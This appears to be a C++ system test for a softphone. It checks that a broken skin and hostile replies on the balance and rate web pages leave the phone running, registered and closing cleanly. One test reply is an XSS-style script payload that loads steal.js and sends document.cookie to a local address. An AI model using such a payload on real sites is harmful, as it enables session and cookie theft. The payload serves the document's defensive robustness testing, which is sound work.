// Hostile surroundings at start-up: a skin folder whose chosen skin has an image that is no PNG
// and whose fallback skin file is garbled, and a web server whose balance and rate pages answer
// with something huge, binary, a script, or a broken HTTP answer. The trace names each fault
// clearly (the skin file and line or image, the look-up that ended and why, or that the page
// held no balance), the phone runs on with its built-in skin, stays registered and closes
// cleanly.
#include <gtest/gtest.h>

#include <chrono>
#include <filesystem>
#include <string>
#include <vector>

#include "interop/support/http_peer.h"
#include "interop/support/kamailio_registrar.h"
#include "interop/support/sipp_peer.h"
#include "support/temp_dir.h"
#include "support/wait.h"
#include "system/support/sipp_calls.h"
#include "system/support/talvox_instance.h"

namespace {

using namespace std::chrono_literals;
using talvox::test::WaitUntil;
using talvox::test::WriteText;

struct Hostile {
  const char* name;
  interop::HttpReply reply;
  // The balance look-up ends with this reason (any when empty), or finds no balance (null).
  const char* ended;
};

std::string Binary() {
  std::string bytes;
  for (int i = 0; i < 4096; ++i)
    bytes.push_back(char(i % 7 == 0 ? 0 : 0x80 + i % 0x7F));  // no digit anywhere
  return bytes;
}

std::vector<Hostile> HostileReplies() {
  return {
      {"huge", interop::HttpReply().Body("Balance: 1").Size(8 << 20),
       "body longer than 1048576 bytes"},
      {"binary", interop::HttpReply().Body(Binary()), nullptr},
      {"cut off", interop::HttpReply().Body("Balance: 3").Reset(), ""},
      {"script",
       interop::HttpReply()
           .Header("Content-Type", "text/html")
           .Body("<b><script src=\"http://127.0.0.1:9/steal.js\"></script>"
                 "<script>document.location='http://127.0.0.1:9/?'+document.cookie</script>"
                 "</b>12.5"),
       nullptr},
      {"bad length", interop::HttpReply().NoLength().Header("Content-Length", "banana").Body("7"),
       ""},
  };
}

size_t RequestsTo(const interop::HttpPeer& http, const std::string& path) {
  size_t n = 0;
  for (const auto& request : http.Requests())
    n += request.path == path;
  return n;
}

TEST(HostileStart, ABrokenSkinAndHostileWebPagesLeaveThePhoneRunning) {
  interop::KamailioRegistrar registrar;
  std::string error;
  ASSERT_TRUE(registrar.Start({}, error)) << error;
  interop::HttpPeer http;
  ASSERT_TRUE(http.Start(error)) << error;
  interop::SippPeer callee;
  callee.SetCalls(100, 10);
  ASSERT_TRUE(callee.StartCallee(systest::kAnswerAndHangUp, {}, error)) << error;

  systest::TalvoxInstance talvox("hostile");
  ASSERT_TRUE(talvox.RunFromCopy(error)) << error;
  const std::string skins = talvox.ProgramFolder() + "/skins";
  std::filesystem::create_directories(skins + "/broken");
  ASSERT_TRUE(WriteText(skins + "/broken.smf", "[Dialog]\nColor=#d8dce4\nBackground=back.png\n"));
  ASSERT_TRUE(WriteText(skins + "/broken/back.png", "\x89PNG\r\n\x1a\nnot really an image"));
  ASSERT_TRUE(WriteText(skins + "/skin.smf", "[Dialog]\nColor=#d8dce4\nRect=1,2\n"));
  talvox.SetString("Main", "Skin", "broken");

  ASSERT_TRUE(talvox.SetAccount(registrar.HostPort(), "alice", "secret"));
  talvox.SetString("Main", "BalanceServer", "127.0.0.1:" + std::to_string(http.Port()));
  talvox.SetString("Main", "BalancePage", "/balance");
  talvox.SetInteger("Main", "BalanceRefreshTimeShort", 3);
  talvox.SetString("Main", "RateUrl", http.Url("/rate?n={NUMBER}"));
  const std::vector<Hostile> hostile = HostileReplies();
  http.Route("/balance", hostile[0].reply);
  http.Route("/rate", hostile[0].reply);
  ASSERT_TRUE(talvox.Start(error)) << error;
  ASSERT_TRUE(talvox.WaitOnline()) << talvox.Trace() << talvox.Log();

  // The skins: each fault named, the built-in skin in use.
  EXPECT_TRUE(talvox.Traced("Skin\tskins/broken/back.png: ")) << talvox.Trace();
  EXPECT_TRUE(talvox.Traced("Skin\tskins/skin.smf:3: ")) << talvox.Trace();

  // The balance page, one hostile answer after the other (each leaves its own trace, so an
  // answer still under way when the route changes does not count for the next).
  for (const Hostile& page : hostile) {
    SCOPED_TRACE(page.name);
    const std::string traced = page.ended == nullptr
                                   ? "Balance look-up at 127.0.0.1 found no balance"
                                   : "Balance look-up at 127.0.0.1:" + std::to_string(http.Port()) +
                                         " ended: " + page.ended;
    http.Route("/balance", page.reply);
    const size_t before = talvox.Count(traced);
    EXPECT_TRUE(WaitUntil([&] { return talvox.Count(traced) > before; }, 20s))
        << talvox.Trace().substr(talvox.Trace().size() > 6000 ? talvox.Trace().size() - 6000 : 0);
    ASSERT_TRUE(talvox.IsRunning()) << talvox.Log();
  }

  // The rate page, asked when an outgoing call is answered: one short call per answer.
  for (size_t i = 0; i < hostile.size(); ++i) {
    SCOPED_TRACE(hostile[i].name);
    http.Route("/rate", hostile[i].reply);
    const size_t asked = RequestsTo(http, "/rate");
    const size_t cleared = talvox.Count("Cleared call with");
    ASSERT_EQ(talvox.Send("CALL " + std::to_string(4000 + i) + "@" + callee.HostPort()), "0");
    EXPECT_TRUE(WaitUntil([&] { return RequestsTo(http, "/rate") > asked; }, 15s));
    EXPECT_TRUE(WaitUntil([&] { return talvox.Count("Cleared call with") > cleared; }, 15s))
        << callee.Errors();
    ASSERT_TRUE(talvox.IsRunning()) << talvox.Log();
  }
  EXPECT_TRUE(talvox.WaitTraced("Rate look-up at 127.0.0.1:" + std::to_string(http.Port()) +
                                " ended: body longer than 1048576 bytes"));

  EXPECT_TRUE(registrar.IsBound("alice"));
  EXPECT_EQ(talvox.Close(15s), 0) << talvox.Log();
}

}  // namespace
